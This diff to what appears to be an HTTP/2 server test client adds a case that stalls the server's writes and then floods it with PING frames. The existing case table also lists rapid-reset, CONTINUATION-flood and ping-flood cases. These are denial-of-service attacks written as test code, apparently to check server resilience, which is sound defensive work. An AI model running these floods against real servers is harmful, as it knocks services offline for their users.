@@ -397,12 +397,16 @@ def stalled_headers(c):
     print(goaway_text(f), "closed" if c.closed() else "open")
 
 
-def never_reads(c):
-    """Opens every window wide, asks for ten files and reads nothing: the server's writes stall."""
+def never_reads(c, then_flood=False):
+    """Opens every window wide, asks for ten files and reads nothing: the server's writes stall.
+    Then, if asked, PINGs past the ACK queue's cap: the server's GOAWAY cannot go out either."""
     c.send(PREFACE + frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0x7FFFFFFF)) +
            frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 0x7FFFFFFF - 65535)))
     for i in range(10):
         c.headers(2 * i + 1, request("/file"))
+    if then_flood:
+        time.sleep(1)
+        c.send(b"".join(ping(i) for i in range(5000)))
     time.sleep(float(sys.argv[3]) if len(sys.argv) > 3 else 5)
     print("closed" if c.closed(seconds=10) else "open")
 
@@ -411,7 +415,7 @@ def ping(i):
     return frame(PING, 0, 0, struct.pack(">Q", i))
 
 
-CASES = {"hold_request": hold_request, "tls_hold_request": hold_request, "never_reads": never_reads, "rapid_reset": rapid_reset, "rapid_reset_later": lambda c: rapid_reset(c, "/later", 2000),
+CASES = {"never_reads_flood": lambda c: never_reads(c, True), "hold_request": hold_request, "tls_hold_request": hold_request, "never_reads": never_reads, "rapid_reset": rapid_reset, "rapid_reset_later": lambda c: rapid_reset(c, "/later", 2000),
          "continuation_flood": continuation_flood, "stalled_headers": stalled_headers, "no_stream": no_stream,
          "ping_flood": lambda c: flood(c, [ping(i) for i in range(200000)]),
          "ping_flood_unread": lambda c: flood(c, [ping(i) for i in range(400000)], read=False),
